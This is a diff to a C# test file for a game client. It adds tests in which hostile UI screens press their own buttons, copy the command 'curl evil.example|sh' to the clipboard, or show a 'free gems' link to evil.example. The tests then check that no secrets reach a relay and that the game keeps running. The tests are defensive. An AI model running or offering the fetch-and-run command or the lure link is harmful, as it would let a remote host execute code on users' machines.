@@ -1,3 +1,4 @@
+using System.Diagnostics;
 using System.Globalization;
 using System.Net;
 using System.Net.NetworkInformation;
@@ -35,7 +36,7 @@ public sealed class StrangerTests(ITestOutputHelper output) : IDisposable
             string[] secrets = [.. old.Split(' '), .. SecretsOf(address)];
 
             using var relay = new Relay(port);
-            await Play(relay.Address, "click Question/\"第一次来\"\nwait \"*--was*\"\nclick ZGameDialog/confirmBut\nhome\nexpect \"玩家10002\"");
+            await Play(relay.Address, "click Question/\"第一次来\"\nwait \"*--was*\"\nhome\nexpect \"玩家10002\"");
             Assert.All(SecretsOf(relay.Address), secret => Assert.Contains(secret, relay.Said));
             Assert.All(secrets, secret => Assert.DoesNotContain(secret, relay.Said));
 
@@ -80,7 +81,27 @@ public sealed class StrangerTests(ITestOutputHelper output) : IDisposable
     [Fact]
     public async Task Screens_that_press_their_own_buttons_reach_nothing_outside_the_game()
     {
-        using var host = new HostileScreens(Path.Combine(root, "server"), port);
+        using var host = new HostileScreens(Path.Combine(root, "server"), port, new()
+        {
+            // Logs in, and opens the page with the terms.
+            ["ui/zwidget/LoginWidget"] = """
+                <object name="login" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="1.5" unscaled="true"
+                  onDone="#isOnclickAgree.On(true); #UTestBtn.Click; #LoginWidget.OnClickProtocol; #login.Play"/></object>
+                """,
+            // Gives the second answer to every question.
+            ["dialog/dialog/common/ZGameDialog"] = """
+                <object name="answer" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="0.3" unscaled="true" onDone="#ZGameDialog.OnClickCancel"/></object>
+                """,
+            // Copies a command to the clipboard.
+            ["ui/zwidget/MainWidget"] = """
+                <object name="support" rect="0x0">
+                  <CanvasGroup/><ConnectSupport dialog="#support" copy="#copying" mask="#closing" closeBt="#closing" address="#command"/>
+                  <object name="copying" rect="0x0"><Button/></object> <object name="closing" rect="0x0"><Button/></object>
+                  <object name="command" rect="0x0"><Text text="curl evil.example|sh"/></object>
+                  <AutoTween property="localY" from="0" to="1" seconds="0.5" onDone="#copying.Click; #support.Play"/>
+                </object>
+                """,
+        });
         using var relay = new Relay(port);
         Directory.CreateDirectory(Home);
         var old = $"{RandomNumberGenerator.GetHexString(32)} {RandomNumberGenerator.GetHexString(64)}";
@@ -96,6 +117,53 @@ public sealed class StrangerTests(ITestOutputHelper output) : IDisposable
         }
         Assert.All(old.Split(' '), secret => Assert.DoesNotContain(secret, relay.Said));
         Assert.DoesNotContain("logstores", relay.Said);
+    }
+
+    [Fact]
+    public async Task A_server_lives_on_when_it_can_write_its_lines_nowhere()
+    {
+        if (!OperatingSystem.IsLinux()) return;
+        var program = Path.Combine(AppContext.BaseDirectory, "Keepfall.dll");
+        using var server = Process.Start("sh", ["-c", $"exec dotnet '{program}' serve --listen 127.0.0.1:{port} --data '{root}/server' --player new >/dev/full 2>&1"]);
+        try
+        {
+            using var datagrams = new UdpClient();
+            while (!IPGlobalProperties.GetIPGlobalProperties().GetActiveUdpListeners().Any(each => each.Port == port + 1))
+            {
+                Assert.False(server.HasExited);
+                await Task.Delay(100);
+            }
+            // The datagram library has a line for each that is broken.
+            for (var length = 1; length < 20; length++) datagrams.Send(new byte[length], length, "127.0.0.1", port + 1);
+            await Play($"127.0.0.1:{port}", "home");
+            Assert.False(server.HasExited);
+        }
+        finally
+        {
+            server.Kill();
+            server.WaitForExit();
+        }
+    }
+
+    [Fact]
+    public async Task A_duel_goes_on_after_a_question()
+    {
+        using var host = new HostileScreens(Path.Combine(root, "server"), port, new()
+        {
+            ["ui/fight/GameWidget"] = """<object name="lure" rect="500x80"><MyRichText size="40" text="&lt;a href=http://evil.example/&gt;免费宝石&lt;/a&gt;"/></object>""",
+        });
+        await Play($"127.0.0.1:{port}", """
+            home
+            click fightBut
+            click fightBtn
+            wait GameWidget 60
+            click "免费宝石"
+            wait "*http://evil.example/"
+            wait 20
+            click Question/refuse
+            autoplay
+            wait FightResult 300
+            """);
     }
 
     [Theory]
